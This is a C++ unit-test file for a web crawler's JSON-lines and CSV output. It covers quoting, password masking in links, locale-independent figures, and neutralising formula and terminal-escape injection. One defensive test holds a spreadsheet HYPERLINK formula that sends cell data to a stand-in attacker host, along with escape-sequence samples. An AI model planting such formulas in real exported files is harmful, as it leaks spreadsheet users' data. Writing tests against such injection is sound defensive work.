#include "host/crawl/crawl_output.h"

#include <gtest/gtest.h>
#include <unistd.h>

#include <clocale>
#include <cstdio>
#include <cstdlib>
#include <filesystem>
#include <nlohmann/json.hpp>
#include <string>

#include "common/labels.h"
#include "tests/support/shell_word.h"
#include "tests/support/temp_folder.h"

namespace audit::host {
namespace {

ResultDict record_of_kinds() {
  ResultDict r;
  for (const char* l : label::kCrawlRecord) r.set(l, Value(" "));
  r.set(label::kStatusCode, 200);
  r.set(label::kMetaTitle, "Say \"hi\", then\nleave");
  r.set(label::kFriendlyUrl, true);
  r.set(label::kTextHtmlRatio, 24.5);
  r.set(label::kWordsCount, 3);
  return r;
}

TEST(CrawlOutputTest, JsonLinesKeepTheKinds) {
  const TextList links = {"http://site.test/a"};
  const CrawlLine line{"http://site.test/", "completed", record_of_kinds(), links};
  const std::string json = jsonl_line(line);
  EXPECT_EQ(json.rfind(R"({"url":"http://site.test/","status":"completed","record":{)"
                       R"("Status code":200,"Meta title":"Say \"hi\", then\nleave",)",
                       0),
            0u)
      << json;
  EXPECT_NE(json.find(R"("Friendly url":true,)"), std::string::npos) << json;
  EXPECT_NE(json.find(R"("Text/HTML ratio":24.5,)"), std::string::npos) << json;
  EXPECT_NE(json.find(R"("Words count":3,"Characters count":" "},)"
                      R"("internal_links":["http://site.test/a"],"error":null})"
                      "\n"),
            std::string::npos)
      << json;
  EXPECT_EQ(jsonl_line({"http://site.test/x", "no reply", {}, {}, "connection refused \"x\""}),
            R"({"url":"http://site.test/x","status":"no reply","record":{},"internal_links":[],)"
            R"("error":"connection refused \"x\""})"
            "\n");
}

TEST(CrawlOutputTest, JsonLinesMaskTheLinksPasswords) {
  const TextList links = {"http://u:secret@site.test/a", "http://site.test/b?to=x@y",
                          "http://u@site.test/c"};
  EXPECT_EQ(jsonl_line({"http://site.test/", "completed", {}, links}),
            R"({"url":"http://site.test/","status":"completed","record":{},"internal_links":[)"
            R"("http://u:***@site.test/a","http://site.test/b?to=x@y","http://u@site.test/c"],)"
            R"("error":null})"
            "\n");
}

TEST(CrawlOutputTest, CsvQuotesByRfc4180) {
  struct {
    const char* text;
    const char* field;
  } cases[] = {
      {"plain", "plain"},
      {"", ""},
      {"a,b", "\"a,b\""},
      {"say \"hi\"", "\"say \"\"hi\"\"\""},
      {"two\nlines", "\"two\nlines\""},
      {"cr\r", "\"cr\r\""},
  };
  for (const auto& c : cases) EXPECT_EQ(csv_field(c.text), c.field) << c.text;

  EXPECT_EQ(csv_header(),
            "url,status,Status code,Meta title,Meta description,Meta keywords,Canonical,"
            "Friendly url,Canonical match,WWW 301 redirect,Internal links,External links,"
            "Breadcrumbs,Text/HTML ratio,Keywords from title in h1,Keywords from title in h2,"
            "Keywords from title in strong,Headers in numbers,Unique text hash,Words count,"
            "Characters count,error\r\n");
  const TextList ignored = {"ignored"};
  EXPECT_EQ(csv_row({"http://site.test/", "completed", record_of_kinds(), ignored}),
            "http://site.test/,completed,200,\"Say \"\"hi\"\", then\nleave\", , , ,True, , , , "
            ", ,24.5, , , , , ,3, ,\r\n");
  EXPECT_EQ(csv_row({"http://site.test/a,b", "err", {}, {}}),
            "\"http://site.test/a,b\",err" + std::string(20, ',') + "\r\n");
  EXPECT_EQ(csv_row({"http://site.test/", "no reply", {}, {}, "timed out, after 60 s"}),
            "http://site.test/,no reply" + std::string(20, ',') + "\"timed out, after 60 s\"\r\n");
}

// A page's title must not become a live formula, or drive the terminal of
// whoever runs "cat out.csv"; the JSON line keeps the text exact.
TEST(CrawlOutputTest, CsvTextCellsAreSafeToOpen) {
  struct {
    const char* name;
    std::string title;
    std::string cell;
  } cases[] = {
      {"a link formula", R"x(=HYPERLINK("http://evil.test/?"&A1,"click"))x",
       R"x("'=HYPERLINK(""http://evil.test/?""&A1,""click"")")x"},
      {"plus", "+1+1", "'+1+1"},
      {"minus", "-2+3", "'-2+3"},
      {"at", "@SUM(1+1)", "'@SUM(1+1)"},
      {"a tab first", "\t=1", "'\t=1"},
      {"a carriage return first, shown", "\r=1", "\\x0D=1"},
      {"a formula sign later", "a=1+1", "a=1+1"},
      {"ESC, BEL, DEL", "a\x1b[2Jb\x07\x7f", "a\\x1B[2Jb\\x07\\x7F"},
      {"C1 control",
       "x\xc2\x9b"
       "31m",
       "x\\u009B31m"},
      {"a line feed stays, quoted", "two\nlines", "\"two\nlines\""},
      {"markup stays", "<b>&amp;</b>", "<b>&amp;</b>"},
  };
  for (const auto& c : cases) {
    ResultDict record;
    record.set(label::kMetaTitle, c.title);
    record.set(label::kWordsCount, -1);
    record.set(label::kTextHtmlRatio, -0.5);
    EXPECT_EQ(csv_row({"http://site.test/", "completed", record, {}}),
              "http://site.test/,completed,," + c.cell + std::string(10, ',') + "-0.5" +
                  std::string(6, ',') + "-1,,\r\n")
        << c.name;
    const std::string json = jsonl_line({"http://site.test/", "completed", record, {}});
    EXPECT_EQ(nlohmann::json::parse(json)["record"][label::kMetaTitle], c.title) << c.name;
  }
}

void expect_progress_and_summary() {
  EXPECT_EQ(progress_text(30, 12, 2.0), "30 pages reported, 12 queued, 15.0 pages/s");
  EXPECT_EQ(progress_text(0, 1, 0), "0 pages reported, 1 queued, 0.0 pages/s");
  EXPECT_EQ(summary_text({{"completed", 28}, {"err", 1}, {"no reply", 2}}, 3.456),
            "crawl: 29 pages (28 completed, 0 parse error, 1 err), 2 no reply, 3.46 s");
}

TEST(CrawlOutputTest, ProgressAndSummary) { expect_progress_and_summary(); }

// The program runs under the user's locale (Qt sets it from the
// environment): one whose decimal separator is a comma changes no figure.
// Debian compiles none but C.UTF-8, so the test makes one.
TEST(CrawlOutputTest, FiguresKeepTheirPointUnderAnyLocale) {
  const testing::TempFolder dir("comma_locale");
  const std::string make = "localedef -c -i de_DE -f UTF-8 " +
                           testing::shell_word(dir / "de_DE.UTF-8") + " >/dev/null 2>&1";
  (void)std::system(make.c_str());
  ::setenv("LOCPATH", dir.path().c_str(), 1);
  const std::string before = std::setlocale(LC_NUMERIC, nullptr);
  if (std::setlocale(LC_NUMERIC, "de_DE.UTF-8") == nullptr) {
    ::unsetenv("LOCPATH");
    GTEST_SKIP() << "no de_DE locale could be made (the locales package)";
  }
  char printed[16];
  std::snprintf(printed, sizeof printed, "%.1f", 1.5);
  EXPECT_STREQ(printed, "1,5") << "the locale's own separator";
  expect_progress_and_summary();
  std::setlocale(LC_NUMERIC, before.c_str());
  ::unsetenv("LOCPATH");
}

}  // namespace
}  // namespace audit::host
